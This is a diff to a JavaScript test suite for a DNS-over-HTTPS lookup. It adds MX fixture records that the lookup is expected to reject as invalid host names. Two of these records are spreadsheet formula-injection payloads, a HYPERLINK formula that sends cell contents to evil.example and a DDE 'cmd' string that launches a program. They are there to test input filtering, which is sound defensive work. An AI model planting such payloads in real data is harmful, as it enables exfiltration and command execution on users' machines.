@@ -33,6 +33,19 @@ const zone = normalizeZone({
   "mx.split.test": { CNAME: ["real.split.test."] },
   "real.split.test": { A: ["192.0.2.9"] },
   "nullmx.test": { MX: ["0 ."] },
+  "oddmx.test": {
+    MX: [
+      '10 =HYPERLINK("http://evil.example/?x="&A1).',
+      "20 +cmd|'/c calc'!A0",
+      "30 mx_1.odd-host.test.",
+      "40 bad..dots.test",
+      "50 @SUM(1+1)",
+      "60 -x.test",
+      `70 ${"a".repeat(64)}.test`,
+      "80 mail\\032server.test.",
+      "90 MX2.Odd.Test",
+    ],
+  },
   "alias.test": { CNAME: ["target.host.example."] },
   "target.host.example": { A: ["192.0.2.80"] },
   "servfail.test": { status: 2 },
@@ -104,6 +117,16 @@ describe("lookupDomain over DNS-over-HTTPS", () => {
       { spf: 'v=spf1 include:a" "include:b ~all' },
     ],
     ["a null MX is dropped", "nullmx.test", { mx: [], reverseDns: [] }],
+    [
+      "MX exchanges that are not host names are dropped",
+      "oddmx.test",
+      {
+        mx: [
+          { exchange: "mx_1.odd-host.test", priority: 30 },
+          { exchange: "MX2.Odd.Test", priority: 90 },
+        ],
+      },
+    ],
     [
       "an alias ahead of the address answers is kept with its dot",
       "alias.test",
